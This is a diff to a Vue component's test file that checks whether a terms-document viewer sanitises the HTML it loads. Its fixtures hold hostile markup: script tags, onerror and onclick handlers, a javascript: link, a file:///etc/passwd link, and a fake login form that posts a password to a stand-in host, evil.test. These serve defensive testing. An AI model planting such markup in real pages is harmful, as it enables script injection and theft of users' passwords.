@@ -3,6 +3,7 @@ import './testing/browserDom';
 import { flushPromises, mount } from '@vue/test-utils';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { getFileBaseUrl } from '../../shared/http/baseUrls';
+import { installFakeBridge } from '../../shared/utils/testing/fakeBridge';
 import CommonProtocol from './CommonProtocol.vue';
 
 /** A reply body whose chunks the test hands over one by one. */
@@ -51,6 +52,20 @@ function mountDialog() {
   return { open: wrapper.vm.open, area, title };
 }
 
+/** Opens the dialog on a document of one chunk, `html`, and hands back its document area. */
+async function shownDocument(html: string): Promise<HTMLElement> {
+  const stream = controlledBody();
+  fetchMock.mockResolvedValue(reply(stream.body));
+  const dialog = mountDialog();
+  const done = dialog.open('条款', 'terms.html');
+  await flushPromises();
+  stream.push(new TextEncoder().encode(html));
+  stream.end();
+  await done;
+  await flushPromises();
+  return dialog.area() as HTMLElement;
+}
+
 describe('CommonProtocol', () => {
   it('asks the file host for the path with a plain request', async () => {
     const stream = controlledBody();
@@ -87,22 +102,52 @@ describe('CommonProtocol', () => {
     const html =
       '<h3>条款</h3><script>window.ran = true</script>' +
       '<img src="x.png" onerror="window.ran = true"><a href="javascript:window.ran=true" onclick="window.ran=true">链接</a>';
-    const stream = controlledBody();
-    fetchMock.mockResolvedValue(reply(stream.body));
-    const dialog = mountDialog();
-    const done = dialog.open('条款', 'terms.html');
-    await flushPromises();
-    stream.push(new TextEncoder().encode(html));
-    stream.end();
-    await done;
-    await flushPromises();
-    const area = dialog.area() as HTMLElement;
+    const area = await shownDocument(html);
     expect(area.querySelector('h3')?.textContent).toBe('条款');
     expect(area.querySelector('script')).toBeNull();
-    expect(area.querySelector('img')?.hasAttribute('onerror')).toBe(false);
+    expect(area.querySelector('img')).toBeNull();
     expect(area.querySelector('a')?.hasAttribute('onclick')).toBe(false);
     expect(area.querySelector('a')?.getAttribute('href') ?? '').not.toContain('javascript:');
     expect((window as { ran?: boolean }).ran).toBeUndefined();
+  });
+
+  // The sanitiser's html profile kept styles, forms, password inputs and remote pictures: a document
+  // could hide the login button and draw a form that posts the password elsewhere.
+  it('keeps text and simple formatting only, and links only to web addresses', async () => {
+    const html =
+      '<style>.login-button{display:none}</style><p style="position:fixed;inset:0" class="login-button" id="app">' +
+      '<b>粗</b><em>斜</em></p><form action="https://evil.test/steal" method="post"><input type="password" name="pw">' +
+      '<button>登录</button><textarea></textarea><select><option>1</option></select></form>' +
+      '<iframe src="https://evil.test/"></iframe><img src="https://evil.test/pixel.png">' +
+      '<a href="https://help.test/a">网页</a><a href="file:///etc/passwd">文件</a><a href="/local">本地</a>' +
+      '<table><tr><td colspan="2" data-x="1">格</td></tr></table>';
+    const area = await shownDocument(html);
+    for (const tag of ['style', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'img']) {
+      expect(area.querySelector(tag), tag).toBeNull();
+    }
+    expect(area.querySelector('[style], [class], [id], [data-x]')).toBeNull();
+    expect(area.querySelector('p b')?.textContent).toBe('粗');
+    expect(area.querySelector('td')?.getAttribute('colspan')).toBe('2');
+    expect([...area.querySelectorAll('a')].map((a) => [a.textContent, a.getAttribute('href')])).toEqual([
+      ['网页', 'https://help.test/a'],
+      ['文件', null],
+      ['本地', null],
+    ]);
+  });
+
+  it('opens a web link in the system browser, and no link in the app window', async () => {
+    const opened: string[] = [];
+    installFakeBridge({ openInBrowser: async (url: string) => void opened.push(url) });
+    const area = await shownDocument(
+      '<a href="https://help.test/a"><b>网页</b></a><a href="ftp://x.test/">其他</a>',
+    );
+    const clicks = [...area.querySelectorAll('b, a:not([href])')].map((target) => {
+      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+      target.dispatchEvent(click);
+      return click.defaultPrevented;
+    });
+    expect(clicks).toEqual([true, true]);
+    expect(opened).toEqual(['https://help.test/a']);
   });
 
   it('never shows the first document under the second title', async () => {
